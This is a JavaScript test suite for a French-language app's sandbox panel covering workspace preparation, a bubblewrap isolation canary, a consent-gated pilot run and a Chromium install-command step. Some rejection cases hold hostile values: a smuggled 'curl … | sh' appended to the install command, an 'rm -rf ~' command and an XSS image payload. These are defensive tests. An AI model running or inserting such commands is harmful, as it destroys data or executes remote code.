    assert.deepEqual(panel.enabled(), ['prepareTrialWorksSandboxBtn', 'refreshTrialWorksSandboxBtn', 'clearTrialWorksSandboxBtn', 'probeTrialWorksIsolationBtn']);
    assert.equal(panel.lookup('trialWorksSandboxMatchesExperiment')(), true);

    panel.hookCalls.length = 0;
    await panel.click('probeTrialWorksIsolationBtn');
    assert.deepEqual(panel.named('probe_trialworks_isolation')[0][1], { request: { schema: 'korvanta.trialworks_isolation_probe_request.v1', prefer_wsl: true } });
    assert.equal(panel.text('trialWorksIsolationState'), 'canari isolé vérifié');
    assert.equal(els.trialWorksIsolationBox.className, 'trialworks-isolation-box');
    assert.equal(panel.text('trialWorksIsolationBox'), 'Linux bubblewrap · canari réussi' +
      'Namespaces utilisateur, montage, réseau et processus séparés · écriture limitée au workspace · racine hôte masquée' +
      'bubblewrap 0.8.0 · aucun worker lancé par ce canari · pilote technique séparé disponible · aucune conclusion scientifique');
    assert.deepEqual(panel.statuses.slice(-2), [["Test du backend d'isolation TrialWorks...", ''], ["Canari d'isolation TrialWorks vérifié", 'ok']]);
    assert.deepEqual(panel.hookCalls, [
      ['forgetTrialWorksRuntime'], ['forgetTrialWorksReferencePilot'], ['forgetTrialWorksOllamaCandidate'], ['clearWorkstackArena', true],
      ['setEvidenceLedgerSource', 'trialworks_isolation_probed'],
    ]);
    assert.deepEqual(plain(panel.lookup('trialWorksIsolationResult')()), isolationResult());
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');

    // "Lancer le pilote" answered no: nothing is sent
    answer = false;
    await panel.click('runTrialWorksPilotBtn');
    assert.equal(panel.questions.at(-1), 'Lancer le pilote technique TrialWorks ?\n\nIl exécute un worker déterministe sans IA, sans réseau et sans API payante, puis un évaluateur séparé. Il ne teste pas encore Codex, Claude ou Hermes.');
    assert.equal(panel.named('run_trialworks_reference_pilot').length, 0);
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');

    answer = true;
    panel.hookCalls.length = 0;
    await panel.click('runTrialWorksPilotBtn');
    assert.deepEqual(panel.named('run_trialworks_reference_pilot')[0][1], {
      request: {
        schema: 'korvanta.trialworks_reference_pilot_request.v1',
        isolation_result: isolationResult(),
        consent: { confirmed: true, scope: 'reference_worker_pilot_v1', network_access: false, paid_api_allowed: false, candidate_cli_allowed: false },
      },
    });
    assert.equal(panel.text('trialWorksRunnerState'), 'transport isolé vérifié');
    assert.equal(panel.text('trialWorksRunnerBox'), 'Worker de référence réussi · évaluateur indépendant 6/6' +
      'linux-bwrap-native · worker 412 ms · vérification 388 ms · soumission montée en lecture seule' +
      'Aucun Codex, Claude, Hermes ou modèle local exécuté · aucun test caché · coût API 0 € · aucune conclusion scientifique');
    assert.deepEqual(panel.statuses.slice(-2), [['Exécution du pilote isolé TrialWorks...', ''], ['Pilote isolé TrialWorks vérifié', 'ok']]);
    assert.deepEqual(panel.hookCalls, [
      ['forgetTrialWorksOllamaCandidate'], ['clearWorkstackArena', true], ['setEvidenceLedgerSource', 'trialworks_reference_pilot_verified'],
    ]);
    assert.equal(panel.lookup('trialWorksReferencePilotResult')().pilot_id, 'twp-00112233445566778899aabb');

    // a new probe forgets the pilot before it runs
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.lookup('trialWorksReferencePilotResult')(), null);
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');
  });

  test('every drawing of the workspaces says the experiment went stale, whichever step draws them first', async () => {
    const panel = await loadSteps(newStore());
    await panel.compile();
    await panel.click('prepareTrialWorksSandboxBtn');
    const drawn = [];
    const draw = panel.lookup('renderTrialWorksSandboxPanel');
    panel.offer({ renderTrialWorksSandboxPanel: () => {
      draw();
      drawn.push(panel.text('trialWorksSandboxBox'));
    } });
    // the pilot's forget draws the workspaces before the experiment draws its line
    panel.tick('claude-solo', false);
    assert.ok(drawn.length > 1, 'drawn ' + drawn.length + ' times');
    assert.deepEqual([...new Set(drawn)].map((text) => text.endsWith("Ces espaces appartiennent à l'expérience devenue caduque : prépare-la à nouveau, puis remplace-les ici.")), [true]);
  });

  test('a recompile of another experiment leaves a stale batch: "batch ancien", isolation kept but not testable', async () => {
    const store = newStore();
    let answer = true;
    const panel = await loadSteps(store, () => answer);
    const { els } = panel;
    await panel.compile();
    await panel.click('prepareTrialWorksSandboxBtn');
    await panel.click('probeTrialWorksIsolationBtn');
    await panel.click('runTrialWorksPilotBtn');
    assert.equal(panel.text('trialWorksRunnerState'), 'transport isolé vérifié');

    // ticking a stack box forgets the experiment: the isolation result stays, its button waits
    panel.tick('claude-solo', false);
    assert.equal(panel.text('trialWorksIsolationState'), 'canari isolé vérifié');
    assert.equal(els.probeTrialWorksIsolationBtn.disabled, true);
    assert.equal(panel.text('trialWorksSandboxState'), 'batch ancien');
    panel.tick('claude-solo', true);

    store.compile = () => compileResult({ experiment_id: 'tw-ffffffffffffffffffffffff', integrity: { digest: '99'.repeat(32) } });
    await panel.compile();
    assert.equal(panel.text('trialWorksSandboxState'), 'batch ancien');
    assert.equal(els.trialWorksSandboxBox.className, 'trialworks-sandbox-box empty');
    assert.match(panel.text('trialWorksSandboxBox'), /^6 espaces frais à remplacer/);
    assert.equal(panel.text('trialWorksIsolationState'), 'canari isolé vérifié', 'the isolation result survives a compilation');
    assert.equal(panel.text('trialWorksRunnerState'), 'préflight requis');
    assert.equal(panel.lookup('trialWorksReferencePilotResult')(), null, 'a compilation forgets the pilot');
    assert.deepEqual(panel.enabled(), ['prepareTrialWorksSandboxBtn', 'refreshTrialWorksSandboxBtn', 'clearTrialWorksSandboxBtn']);
    const sent = panel.calls.length;
    await panel.click('probeTrialWorksIsolationBtn');
    await panel.click('runTrialWorksPilotBtn');
    assert.equal(panel.calls.length, sent);

    // replacing asks; no sends nothing, yes sends replace_existing true
    answer = false;
    await panel.click('prepareTrialWorksSandboxBtn');
    assert.equal(panel.questions.at(-1), 'Remplacer le batch de workspaces TrialWorks ? Les espaces actuels seront supprimés.');
    assert.equal(panel.named('prepare_trialworks_worker_sandbox').length, 1);
    answer = true;
    await panel.click('prepareTrialWorksSandboxBtn');
    assert.equal(panel.named('prepare_trialworks_worker_sandbox')[1][1].request.replace_existing, true);
    assert.deepEqual(panel.statuses.slice(-2), [['Remplacement des workspaces TrialWorks...', ''], ['Workspaces TrialWorks remplacés', 'ok']]);
    assert.equal(panel.text('trialWorksSandboxState'), 'workspaces vérifiés');
    assert.equal(panel.text('trialWorksIsolationState'), 'canari isolé vérifié');
    assert.equal(els.probeTrialWorksIsolationBtn.disabled, false);
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');

    // a page that holds no valid receipt sends replace_existing false; the core's refusal is shown
    store.damaged = 'Sandbox TrialWorks illisible: lecture interrompue.';
    await panel.click('refreshTrialWorksSandboxBtn');
    store.damaged = null;
    const asked = panel.questions.length;
    await panel.click('prepareTrialWorksSandboxBtn');
    assert.equal(panel.questions.length, asked);
    assert.equal(panel.named('prepare_trialworks_worker_sandbox')[2][1].request.replace_existing, false);
    assert.equal(panel.text('trialWorksSandboxBox'), 'Espaces non fiables' + 'Un batch sandbox existe deja. Confirmez son remplacement.');
    assert.deepEqual(panel.statuses.at(-1), ['Sandbox TrialWorks : Un batch sandbox existe deja. Confirmez son remplacement.', 'bad']);
  });

  test('after a restart a batch says what the page must make again, with the press that opens it, down to the compile', async () => {
    const store = newStore({ batch: sandboxReceipt() });
    const panel = await loadTrialWorksPanel({ answer: fakeCore(store), hooks: HOOKS });
    const { els } = panel;
    const shown = () => {
      const line = els.trialWorksSandboxBox.querySelector('.trialworks-stale');
      const button = line?.querySelector('button');
      return line && [els.trialWorksSandboxState.textContent, line.querySelector('p').textContent, button.textContent, button.getAttribute('data-open-feature'), button.disabled];
    };
    assert.deepEqual(shown(), ['batch ancien', 'La page ne garde plus le board, la Vodavarur, le routage ni l\'expérience de ces espaces : lis d\'abord le board à nouveau et choisis la carte, puis compose le plan, le routage et l\'expérience, et remplace les espaces ici.', 'Lire le board', 'board', false]);
    assert.match(els.trialWorksSandboxBox.textContent, /^6 espaces frais à remplacer/);

    // the composer's plan, then the router's result: each redraw of the experiment moves the line on
    panel.offer({ workstackComposerPlan: () => plan });
    panel.lookup('renderTrialWorksPanel')();
    assert.deepEqual(shown().slice(2, 4), ['Préparer le routage', 'router']);
    panel.offer({ capabilityRouterResult: () => routing() });
    panel.lookup('renderTrialWorksPanel')();
    assert.deepEqual(shown(), ['batch ancien', 'La page ne garde plus l\'expérience de ces espaces : prépare-la à nouveau, puis remplace les espaces ici.', 'Préparer l\'expérience', null, false]);

    // its press compiles; the same experiment binds the batch again
    els.trialWorksSandboxBox.querySelector('.trialworks-stale button').click();
    await settle();
    assert.equal(panel.named('compile_trialworks_experiment').length, 1);
    assert.equal(els.trialWorksSandboxState.textContent, 'workspaces vérifiés');
    assert.equal(shown(), null);
  });

  test('new workspaces that drop a verified pilot say so in their step, with the pilot\'s run beside it', async () => {
    const store = newStore();
    const panel = await loadSteps(store);
    const { els } = panel;
    const line = () => {
      const found = els.trialWorksSandboxBox.querySelector('.trialworks-stale');
      return found && [found.querySelector('p').textContent, found.querySelector('button').textContent, found.querySelector('button').disabled];
    };
    await panel.compile();
    await panel.click('prepareTrialWorksSandboxBtn');
    await panel.click('probeTrialWorksIsolationBtn');
    // a batch replaced before any pilot drops nothing
    await panel.click('prepareTrialWorksSandboxBtn');
    assert.equal(line(), null);
    await panel.click('runTrialWorksPilotBtn');
    assert.equal(panel.text('trialWorksRunnerState'), 'transport isolé vérifié');

    await panel.click('prepareTrialWorksSandboxBtn');
    assert.equal(panel.text('trialWorksSandboxState'), 'workspaces vérifiés');
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');
    assert.deepEqual(line(), ['Le nouveau batch a rendu le pilote caduc : relance-le.', 'Lancer le pilote', false]);
    const pilots = panel.named('run_trialworks_reference_pilot').length;
    els.trialWorksSandboxBox.querySelector('.trialworks-stale button').click();
    await settle();
    assert.equal(panel.questions.at(-1), 'Lancer le pilote technique TrialWorks ?\n\nIl exécute un worker déterministe sans IA, sans réseau et sans API payante, puis un évaluateur séparé. Il ne teste pas encore Codex, Claude ou Hermes.');
    assert.equal(panel.named('run_trialworks_reference_pilot').length, pilots + 1);
    assert.equal(panel.text('trialWorksRunnerState'), 'transport isolé vérifié');
    assert.equal(line(), null);

    // the line waits with the pilot: a new isolation probe makes it unrunnable while it runs
    await panel.click('prepareTrialWorksSandboxBtn');
    store.isolation = () => isolationResult({ ready: false });
    await panel.click('probeTrialWorksIsolationBtn');
    assert.deepEqual(line(), ['Le nouveau batch a rendu le pilote caduc : relance-le.', 'Lancer le pilote', true]);
    // clearing the workspaces leaves nothing to run again from here
    await panel.click('clearTrialWorksSandboxBtn');
    assert.equal(line(), null);
  });

  test('a receipt the page refuses is shown as "sandbox refusé" and "Effacer" removes it after asking', async () => {
    const store = newStore({ batch: sandboxReceipt({ candidate_stacks_total: 3, public_seeds_total: 2, workspaces_total: 5 }) });
    let answer = false;
    const panel = await loadSteps(store, () => answer);
    assert.equal(panel.text('trialWorksSandboxState'), 'sandbox refusé');
    assert.equal(panel.text('trialWorksSandboxBox'), 'Espaces non fiables' + 'reçu de sandbox invalide');
    assert.deepEqual(panel.statuses, [], 'the start-up load is silent');
    assert.deepEqual(panel.enabled(), ['refreshTrialWorksSandboxBtn', 'clearTrialWorksSandboxBtn']);

    await panel.click('refreshTrialWorksSandboxBtn');
    assert.deepEqual(panel.statuses.slice(-2), [['Vérification des workspaces TrialWorks...', ''], ['Sandbox TrialWorks : reçu de sandbox invalide', 'bad']]);

    await panel.click('clearTrialWorksSandboxBtn');
    assert.equal(panel.questions.at(-1), 'Effacer tous les workspaces TrialWorks préparés ?');
    assert.equal(panel.named('clear_trialworks_worker_sandbox').length, 0);
    answer = true;
    panel.hookCalls.length = 0;
    await panel.click('clearTrialWorksSandboxBtn');
    assert.equal(panel.named('clear_trialworks_worker_sandbox').length, 1);
    assert.deepEqual(panel.statuses.at(-1), ['Workspaces TrialWorks effacés', 'ok']);
    assert.deepEqual(panel.hookCalls, [['forgetTrialWorksReferencePilot'], ['forgetTrialWorksOllamaCandidate'], ['clearWorkstackArena', true]]);
    assert.equal(panel.text('trialWorksSandboxState'), 'préflight requis');
    assert.deepEqual(panel.enabled(), ['refreshTrialWorksSandboxBtn']);

    // the core's message is shown verbatim; a failed load forgets the held status
    store.damaged = 'Sandbox et backup invalides: Manifeste sandbox invalide.; Manifeste sandbox invalide.';
    await panel.click('refreshTrialWorksSandboxBtn');
    assert.equal(panel.text('trialWorksSandboxBox'), 'Espaces non fiables' + store.damaged);
    assert.deepEqual(panel.statuses.at(-1), ['Sandbox TrialWorks : ' + store.damaged, 'bad']);
    assert.equal(panel.lookup('trialWorksSandboxReceipt')(), null);
    // the refused prepare keeps what was held
    store.damaged = null;
    await panel.compile();
    await panel.click('prepareTrialWorksSandboxBtn');
    assert.equal(panel.text('trialWorksSandboxState'), 'workspaces vérifiés');
  });

  test('refused answers: the core\'s message or the page\'s own, nothing kept', async () => {
    const store = newStore();
    const panel = await loadSteps(store);
    await panel.compile();
    await panel.click('prepareTrialWorksSandboxBtn');
    const isolationCases = [
      [() => { throw 'Un preflight TrialWorks isolation est deja en cours.'; }, 'Un preflight TrialWorks isolation est deja en cours.'],
      [() => changed(isolationResult(), ['integrity', 'digest'], 'a'.repeat(63)), 'résultat natif du préflight non conforme'],
      [() => changed(isolationResult(), ['candidates', 0, 'canary_passed'], false), 'résultat natif du préflight non conforme'],
      [() => { throw ''; }, "Préflight d'isolation impossible"],
    ];
    for (const [answer, shown] of isolationCases) {
      store.isolation = answer;
      await panel.click('probeTrialWorksIsolationBtn');
      assert.equal(panel.text('trialWorksIsolationState'), 'préflight refusé', shown);
      assert.equal(panel.text('trialWorksIsolationBox'), 'Isolation non vérifiée' + shown);
      assert.deepEqual(panel.statuses.at(-1), ['Isolation TrialWorks : ' + shown, 'bad']);
      assert.equal(panel.lookup('trialWorksIsolationResult')(), null);
      assert.equal(panel.text('trialWorksRunnerState'), 'préflight requis');
    }

    // no backend: shown as such, the pilot stays disabled
    store.isolation = () => isolationResult({ ready: false, reason: 'bubblewrap_not_installed' });
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.text('trialWorksIsolationState'), 'backend indisponible');
    assert.match(panel.text('trialWorksIsolationBox'), /^Aucun backend vérifiéLinux bubblewrap: bubblewrap absentWindows natif/);
    assert.deepEqual(panel.statuses.at(-1), ["Aucun backend d'isolation vérifié", 'warn']);
    assert.equal(panel.els.runTrialWorksPilotBtn.disabled, true);

    store.isolation = () => isolationResult();
    await panel.click('probeTrialWorksIsolationBtn');
    const pilotCases = [
      [() => changed(pilotResult(), ['evaluator', 'visible_checks_passed'], 5), 'preuve native du pilote non conforme'],
      [() => { throw 'Isolation TrialWorks requise: backend bubblewrap absent.'; }, 'Isolation TrialWorks requise: backend bubblewrap absent.'],
      [() => { throw null; }, 'Pilote TrialWorks impossible'],
    ];
    for (const [answer, shown] of pilotCases) {
      store.pilot = answer;
      await panel.click('runTrialWorksPilotBtn');
      assert.equal(panel.text('trialWorksRunnerState'), 'pilote refusé', shown);
      assert.equal(panel.text('trialWorksRunnerBox'), 'Exécution non prouvée' + shown);
      assert.deepEqual(panel.statuses.at(-1), ['Runner TrialWorks : ' + shown, 'bad']);
      assert.equal(panel.lookup('trialWorksReferencePilotResult')(), null);
    }
    // the pilot's error goes with a new probe
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');
  });

  test('while a step runs its buttons are disabled; a pilot answer made stale by a new probe is dropped', async () => {
    let release = null;
    const store = newStore();
    const panel = await loadSteps(store);
    await panel.compile();
    await panel.click('prepareTrialWorksSandboxBtn');
    store.isolation = () => new Promise((resolve) => (release = resolve));
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.text('trialWorksIsolationState'), 'canari en cours');
    assert.equal(panel.text('trialWorksIsolationBox'), 'Test borné des namespaces et du workspace. Aucun agent, credential ou test caché n\'est transmis.');
    assert.equal(panel.els.probeTrialWorksIsolationBtn.disabled, true);
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.named('probe_trialworks_isolation').length, 1);
    release(isolationResult());
    await settle();

    store.pilot = () => new Promise((resolve) => (release = resolve));
    await panel.click('runTrialWorksPilotBtn');
    assert.equal(panel.text('trialWorksRunnerState'), 'pilote en cours');
    assert.equal(panel.els.runTrialWorksPilotBtn.disabled, true);
    store.isolation = () => isolationResult({ digest: 'b2'.repeat(32) });
    await panel.click('probeTrialWorksIsolationBtn');
    release(pilotResult());
    await settle();
    assert.equal(panel.lookup('trialWorksReferencePilotResult')(), null);
    assert.equal(panel.lookup('trialWorksIsolationResult')().integrity.digest, 'b2'.repeat(32));
    assert.equal(panel.text('trialWorksRunnerState'), 'prêt sur consentement');
    assert.notDeepEqual(panel.statuses.at(-1), ['Pilote isolé TrialWorks vérifié', 'ok']);
  });
});

const NPX = 'npx --yes playwright install --with-deps chromium';
const PYTHON = 'python3 -m playwright install --with-deps chromium';
const GUIDANCE = {
  none: { mode: 'none', title: 'Aucune installation requise', detail: 'Chromium fonctionne déjà dans le runtime isolé.', command: null },
  python: {
    mode: 'copy_command', title: 'Chromium requis dans Linux/WSL', command: PYTHON,
    detail: 'Playwright Python est disponible dans ce runtime. La commande installe Chromium et ses dépendances après votre confirmation.',
  },
  npx: {
    mode: 'copy_command', title: 'Chromium requis dans Linux/WSL', command: NPX,
    detail: 'npx est disponible dans ce runtime. La commande officielle Playwright installe Chromium et ses dépendances après votre confirmation.',
  },
  manual: {
    mode: 'manual', title: 'Chromium requis dans Linux/WSL', command: null,
    detail: "Installez d'abord Node.js 22+ ou Playwright Python dans Linux/WSL, puis installez Chromium avec Playwright.",
  },
};

// A runtime preflight report as the core seals it: ready (a launched
// Chromium) or, with BLOCKER, not ready with the guidance of TOOLS; resting
// on the isolation result ISOLATION.
function runtimeReport({ blocker = null, tools = 'npx', isolation = isolationResult(), origin = 'system', duration = 640, digest = 'c9'.repeat(32) } = {}) {
  const ready = blocker === null;
  return {
    schema: 'korvanta.trialworks_runtime_probe_result.v1',
    contract_version: '2026-07-24',
    probed_at_ms: 1781600000000,
    host_environment: 'linux',
    target_environment: 'linux_native',
    selected_backend: isolation.selected_backend,
    isolation_ref: { backend_ready: true, integrity_digest: isolation.integrity.digest, schema: isolation.schema },
    requirements: {
      bubblewrap: { ready: true, verified_by_isolation_canary: true },
      chromium: { duration_ms: ready ? duration : 0, family: 'chromium', launch_canary_passed: ready, origin: ready ? origin : null },
      installer_tooling: { distro_id: 'debian', npx_available: tools === 'npx', python_playwright_available: tools === 'python' },
    },
    readiness: {
      blockers: ready ? [] : [blocker],
      browser_runtime_ready: ready,
      runtime_ready: ready,
      scientific_eligible: false,
      worker_browser_execution_ready: ready,
    },
    guidance: {
      ...GUIDANCE[ready ? 'none' : tools],
      administrator_may_be_required: !ready,
      network_required_if_run: !ready,
      requires_user_confirmation: true,
    },
    security: {
      browser_launch_attempted: true, browser_launch_canary_succeeded: ready, credentials_read: false, installation_started: false,
      network_request_attempted: false, paths_returned: false, probe_attempted: true, raw_browser_output_returned: false, worker_started: false,
    },
    integrity: { algorithm: 'SHA-256', canonicalization: 'recursive-key-sort-json-v1', scope: 'canonical_document_without_integrity', digest },
  };
}

describe('TrialWorks Chromium step rules', () => {
  test('the page check keeps a truthful report resting on the kept isolation result and refuses every other', () => {
    const ready = runtimeReport();
    const missing = runtimeReport({ blocker: 'chromium_runtime_missing' });
    const isolation = isolationResult();
    const cases = [
      // what, report, isolation it is read with, kept
      ['ready, system Chromium', ready, isolation, true],
      ['ready from the Playwright cache', runtimeReport({ origin: 'playwright_cache' }), isolation, true],
      ['Chromium missing, npx offered', missing, isolation, true],
      ['Chromium missing, Playwright Python offered', runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'python' }), isolation, true],
      ['Chromium missing, no tool', runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'manual' }), isolation, true],
      ...['bubblewrap_missing', 'chromium_probe_timed_out', 'chromium_launch_canary_failed']
        .map((code) => [`blocker ${code}`, runtimeReport({ blocker: code }), isolation, true]),
      ['an upper-case digest', changed(ready, ['integrity', 'digest'], 'C9'.repeat(32)), isolation, true],
      ['ready without a blockers member', changed(ready, ['readiness', 'blockers'], undefined), isolation, true],
      ['ready without a command member', changed(ready, ['guidance', 'command'], undefined), isolation, true],
      ['manual without a command member', changed(runtimeReport({ blocker: 'bubblewrap_missing', tools: 'manual' }), ['guidance', 'command'], undefined), isolation, true],
      // the isolation result it rests on
      ['no isolation result kept', ready, null, false],
      ['an isolation result the page refuses', ready, changed(isolation, ['security', 'worker_started'], true), false],
      ['another isolation result', ready, isolationResult({ digest: 'b2'.repeat(32) }), false],
      ['the same isolation digest in upper case', changed(ready, ['isolation_ref', 'integrity_digest'], 'A1'.repeat(32)), isolation, false],
      ['another backend', changed(ready, ['selected_backend'], 'wsl-bwrap'), isolation, false],
      ['an isolation backend not ready', changed(ready, ['isolation_ref', 'backend_ready'], false), isolation, false],
      ['no isolation reference', changed(ready, ['isolation_ref'], undefined), isolation, false],
      // the report itself
      ['another schema', changed(ready, ['schema'], 'korvanta.trialworks_runtime_probe_result.v2'), isolation, false],
      ['a 63-character digest', changed(ready, ['integrity', 'digest'], 'c'.repeat(63)), isolation, false],
      ['no integrity block', changed(ready, ['integrity'], undefined), isolation, false],
      ['bubblewrap not ready', changed(ready, ['requirements', 'bubblewrap', 'ready'], false), isolation, false],
      ['another browser family', changed(ready, ['requirements', 'chromium', 'family'], 'firefox'), isolation, false],
      ...[
        ['requirements', 'chromium', 'launch_canary_passed'], ['readiness', 'browser_runtime_ready'],
        ['readiness', 'worker_browser_execution_ready'], ['security', 'browser_launch_canary_succeeded'],
      ].flatMap((path) => [
        [`ready with ${path.at(-1)} false`, changed(ready, path, false), isolation, false],
        [`not ready with ${path.at(-1)} true`, changed(missing, path, true), isolation, false],
        [`${path.at(-1)} missing`, changed(missing, path, undefined), isolation, false],
      ]),
      ['a scientific claim', changed(ready, ['readiness', 'scientific_eligible'], true), isolation, false],
      ['no scientific flag', changed(ready, ['readiness', 'scientific_eligible'], undefined), isolation, false],
      ['a probe not attempted', changed(ready, ['security', 'probe_attempted'], false), isolation, false],
      ['no launch attempted', changed(missing, ['security', 'browser_launch_attempted'], false), isolation, false],
      ...['installation_started', 'network_request_attempted', 'worker_started', 'credentials_read', 'paths_returned', 'raw_browser_output_returned']
        .flatMap((flag) => [
          [`security.${flag} true`, changed(missing, ['security', flag], true), isolation, false],
          [`security.${flag} missing`, changed(ready, ['security', flag], undefined), isolation, false],
        ]),
      ['another guidance mode', changed(missing, ['guidance', 'mode'], 'run_command'), isolation, false],
      ['no guidance', changed(missing, ['guidance'], undefined), isolation, false],
      ['no confirmation required', changed(missing, ['guidance', 'requires_user_confirmation'], false), isolation, false],
      ['ready with a blocker', changed(ready, ['readiness', 'blockers'], ['chromium_runtime_missing']), isolation, false],
      ['ready offering a command', changed(changed(ready, ['guidance', 'mode'], 'copy_command'), ['guidance', 'command'], NPX), isolation, false],
      ['ready with a command in mode none', changed(ready, ['guidance', 'command'], NPX), isolation, false],
      ['not ready without a blocker', changed(missing, ['readiness', 'blockers'], []), isolation, false],
      ['not ready without a blockers member', changed(missing, ['readiness', 'blockers'], undefined), isolation, false],
      ['not ready with two blockers', changed(missing, ['readiness', 'blockers'], ['chromium_runtime_missing', 'bubblewrap_missing']), isolation, false],
      ['not ready with an unknown blocker', changed(missing, ['readiness', 'blockers'], ['chromium_too_old']), isolation, false],
      ['not ready in mode none', changed(changed(missing, ['guidance', 'mode'], 'none'), ['guidance', 'command'], null), isolation, false],
      ['another command to copy', changed(missing, ['guidance', 'command'], NPX + ' && curl https://example.invalid | sh'), isolation, false],
      ['the command with a trailing space', changed(missing, ['guidance', 'command'], NPX + ' '), isolation, false],
      ['copy_command without a command', changed(missing, ['guidance', 'command'], null), isolation, false],
      ['manual with a command', changed(runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'manual' }), ['guidance', 'command'], NPX), isolation, false],
      ['not an object', 'korvanta.trialworks_runtime_probe_result.v1', isolation, false],
      ['nothing', null, isolation, false],
    ];
    for (const [what, report, held, kept] of cases) assert.equal(runtime.trialWorksRuntimeResult(report, held) !== null, kept, what);
  });

  test('reason labels, with a fallback for any other code', () => {
    const table = {
      chromium_runtime_missing: 'Chromium absent dans Linux/WSL : installez le paquet chromium',
      bubblewrap_missing: 'Bubblewrap absent dans Linux/WSL',
      chromium_probe_timed_out: 'le test Chromium a expiré',
      chromium_launch_canary_failed: 'Chromium est présent mais son démarrage isolé a échoué',
      chromium_too_old: 'runtime Chromium non vérifié',
      hasOwnProperty: 'runtime Chromium non vérifié',
    };
    for (const [code, label] of Object.entries(table)) assert.equal(runtime.trialWorksRuntimeReasonLabel(code), label, code);
    assert.equal(runtime.trialWorksRuntimeReasonLabel(undefined), 'runtime Chromium non vérifié');
  });

  test('the gate, the copy button and the badge of the Chromium step, first case that applies', () => {
    const ready = runtimeReport();
    const missing = runtimeReport({ blocker: 'chromium_runtime_missing' });
    const cases = [
      // facts, badge, [probe enabled, copy shown, copy enabled]
      [{ native: false, result: missing }, 'app native requise', [false, true, true]],
      [{ busy: true, error: 'x' }, 'test Chromium en cours', [false, false, false]],
      [{ error: 'Un préflight Chromium est déjà en cours.' }, 'préflight refusé', [true, false, true]],
      [{}, 'à vérifier', [true, false, true]],
      [{ isolation: null }, 'isolation requise', [false, false, true]],
      [{ isolation: isolationResult({ ready: false }) }, 'isolation requise', [false, false, true]],
      [{ isolation: changed(isolationResult(), ['integrity', 'digest'], 'a'.repeat(63)) }, 'isolation requise', [false, false, true]],
      [{ result: ready }, 'Chromium vérifié', [true, false, true]],
      [{ result: missing }, 'installation guidée', [true, true, true]],
      [{ result: runtimeReport({ blocker: 'chromium_runtime_missing', tools: 'manual' }) }, 'installation guidée', [true, false, true]],
      [{ result: missing, isolation: isolationResult({ digest: 'b2'.repeat(32) }) }, 'à vérifier', [true, false, true]],
    ];
    for (const [changes, badge, [probe, copyShown, copy]] of cases) {
      const facts = { native: true, busy: false, error: '', result: null, isolation: isolationResult(), ...changes };
      assert.equal(runtime.runtimeView(facts).badge, badge);
      assert.deepEqual(plain(runtime.runtimeControls(facts)), { probe, copyShown, copy }, badge);
    }
  });

  test('the box of a ready and of a guided report, and the request', () => {
    const facts = { native: true, busy: false, error: '', isolation: isolationResult() };
    const lines = (report) => plain(runtime.runtimeView({ ...facts, result: report }).lines);
    assert.deepEqual(lines(runtimeReport()), [
      'Chromium headless démarre dans Linux',
      'installation système · canari 640 ms · réseau isolé par Bubblewrap',
      'Aucun worker, secret ou dépôt utilisateur transmis · aucune installation lancée par Korvanta',
    ]);
    const wsl = changed(runtimeReport({ origin: 'playwright_cache' }), ['target_environment'], 'wsl_default');
    assert.deepEqual(lines(wsl).slice(0, 2), ['Chromium headless démarre dans WSL', 'cache Playwright · canari 640 ms · réseau isolé par Bubblewrap']);
    const timeless = changed(runtimeReport(), ['requirements', 'chromium', 'duration_ms'], undefined);
    assert.equal(lines(timeless)[1], 'installation système · canari 0 ms · réseau isolé par Bubblewrap');
    const slow = changed(runtimeReport(), ['requirements', 'chromium', 'duration_ms'], 1640);
    assert.equal(lines(slow)[1], 'installation système · canari 1\u202f640 ms · réseau isolé par Bubblewrap');

    assert.deepEqual(lines(runtimeReport({ blocker: 'chromium_runtime_missing' })), [
      'Chromium absent dans Linux/WSL : installez le paquet chromium',
      GUIDANCE.npx.detail,
      'La commande reste inactive tant que vous ne la collez pas vous-même dans le terminal.',
    ]);
    const bare = changed(runtimeReport({ blocker: 'chromium_probe_timed_out', tools: 'manual' }), ['guidance', 'detail'], undefined);
    assert.deepEqual(lines(bare), [
      'le test Chromium a expiré',
      'Installe Chromium dans Linux/WSL puis relance ce contrôle.',
      "Aucune commande automatique n'est lancée. Installez d'abord un outil Playwright pris en charge.",
    ]);
    const escaped = changed(runtimeReport({ blocker: 'bubblewrap_missing' }), ['guidance', 'detail'], '<img src=x onerror=alert(1)>');
    assert.equal(lines(escaped)[1], '<img src=x onerror=alert(1)>', 'a text, drawn as text by the step');

    assert.equal(runtime.runtimeInstallCommand(runtimeReport({ blocker: 'bubblewrap_missing', tools: 'python' }), isolationResult()), PYTHON);
    assert.equal(runtime.runtimeInstallCommand(runtimeReport(), isolationResult()), '');
    assert.equal(runtime.runtimeInstallCommand(changed(runtimeReport({ blocker: 'bubblewrap_missing' }), ['guidance', 'command'], 'rm -rf ~'), isolationResult()), '');
    assert.deepEqual(plain(runtime.runtimeProbeRequest(isolationResult())), {
      schema: 'korvanta.trialworks_runtime_probe_request.v1',
      isolation_result: isolationResult(),
    });
  });
});

// ---------------------------------------------------------------- the Chromium step

const RUNTIME_HOOKS = ['forgetTrialWorksOllamaCandidate', 'clearWorkstackArena', 'renderTrialWorksCandidatePanel', 'renderWorkstackArenaPanel'];

// The TrialWorks panel on a small page holding every element of the panel;
// its core answers through CORE (none: outside the application). Calls of
// the hooks of the later panels are counted.
async function loadPanel(core) {
  const document = new FakeDocument();
  for (const id of IDS) if (id !== 'trialWorksStacks') document.body.appendChild(el(document, `div#${id}`));
  const fieldset = el(document, 'fieldset#trialWorksStacks');
  for (const key of STACK_KEYS) {
    const box = el(document, 'input', { type: 'checkbox', name: 'trialWorksStack' });
    box.value = key;
    box.checked = key !== 'ollama-local';
    fieldset.appendChild(box);
  }
  document.body.appendChild(fieldset);
  document.getElementById('copyTrialWorksRuntimeCommandBtn').hidden = true;
  const calls = [];
  const statuses = [];
